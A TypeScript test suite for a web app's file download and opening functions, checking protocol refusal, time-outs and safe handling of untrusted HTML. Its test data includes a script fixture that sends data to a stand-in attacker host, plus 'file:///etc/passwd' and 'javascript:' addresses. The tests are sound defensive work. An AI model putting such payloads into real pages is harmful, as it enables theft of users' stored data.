import { http, HttpResponse, delay } from 'msw'
import { afterEach, describe, expect, it, vi } from 'vitest'
import { standInServer } from '@mock/node'
import { downloadFile, openDocument, RefusedAddress } from './files'

afterEach(() => vi.restoreAllMocks())

describe('file download and opening on the web', () => {
  it('downloads a file of the app\'s origin into a blob named after its address', async () => {
    // `%E5%90%88%E5%90%8C` decodes to 合同; both characters lie in the range `fileNameOf` keeps, so
    // neither turns into `_`.
    standInServer.use(http.get(`${location.origin}/docs/%E5%90%88%E5%90%8C.pdf`, () => HttpResponse.text('pdf')))
    const file = await downloadFile(`${location.origin}/docs/%E5%90%88%E5%90%8C.pdf`)
    // The kind test narrows the union; a result of another kind yields `false`, which fails the
    // comparison.
    expect(file.kind === 'blob' && [file.name, await file.blob.text()]).toEqual(['合同.pdf', 'pdf'])
  })

  it('reads an address without a host as one of the app\'s own', async () => {
    standInServer.use(http.get(`${location.origin}/assets/policy.pdf`, () => HttpResponse.text('policy')))
    const file = await downloadFile('/assets/policy.pdf')
    expect(file.kind === 'blob' && [file.name, await file.blob.text()]).toEqual(['policy.pdf', 'policy'])
  })

  // All three parse as URLs, so it is the protocol check that refuses them.
  it.each(['file:///etc/passwd', 'javascript:alert(1)', 'data:application/pdf;base64,JVBERi0='])('refuses %s', async (url) => {
    await expect(downloadFile(url)).rejects.toBeInstanceOf(RefusedAddress)
  })

  it('rejects an HTTP failure as a failed download, not a refused address', async () => {
    standInServer.use(http.get(`${location.origin}/missing.pdf`, () => new HttpResponse(null, { status: 404 })))
    const failure = await downloadFile(`${location.origin}/missing.pdf`).catch((error: unknown) => error)
    expect(failure).toBeInstanceOf(Error)
    expect(failure).not.toBeInstanceOf(RefusedAddress)
  })

  it('gives up after the time-out', async () => {
    // The reply takes 200 ms against a limit of 20 ms, so the abort timer fires first and `fetch`
    // rejects.
    standInServer.use(http.get(`${location.origin}/slow.pdf`, async () => {
      await delay(200)
      return HttpResponse.text('late')
    }))
    await expect(downloadFile(`${location.origin}/slow.pdf`, 20)).rejects.toThrow()
  })

})

describe('a document never runs as the app', () => {
  it('opens a file of another host at its own address, in a tab cut off from the app', async () => {
    const fetched = vi.spyOn(globalThis, 'fetch')
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const file = await downloadFile('https://files.example/upload/page.html')
    await openDocument(file)
    expect(fetched).not.toHaveBeenCalled()
    expect(open).toHaveBeenCalledWith('https://files.example/upload/page.html', '_blank', 'noopener,noreferrer')
  })

  it('saves a file of the app\'s own origin, typed so it is never shown as a page', async () => {
    const page = '<script>fetch("https://evil.example/?" + localStorage.length)</script>'
    standInServer.use(http.get(`${location.origin}/account/file/7/page.html`, () => HttpResponse.html(page)))
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const saved: Blob[] = []
    // Keeps the blob for the checks below and returns a fixed address, which the anchor's `href`
    // must then show.
    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => (saved.push(blob as Blob), 'blob:saved'))
    const anchors: HTMLAnchorElement[] = []
    // A `function`, not an arrow, because the clicked anchor arrives as `this`.
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      anchors.push(this)
    })
    await openDocument(await downloadFile(`${location.origin}/account/file/7/page.html`))
    expect(open).not.toHaveBeenCalled()
    expect(anchors.map((anchor) => [anchor.download, anchor.href])).toEqual([['page.html', 'blob:saved']])
    // The reply came as HTML, but `saveBlob` wraps it in a new blob with its own type; the bytes
    // stay the same.
    expect(saved.map((blob) => blob.type)).toEqual(['application/octet-stream'])
    expect(await saved[0]?.text()).toBe(page)
  })
})
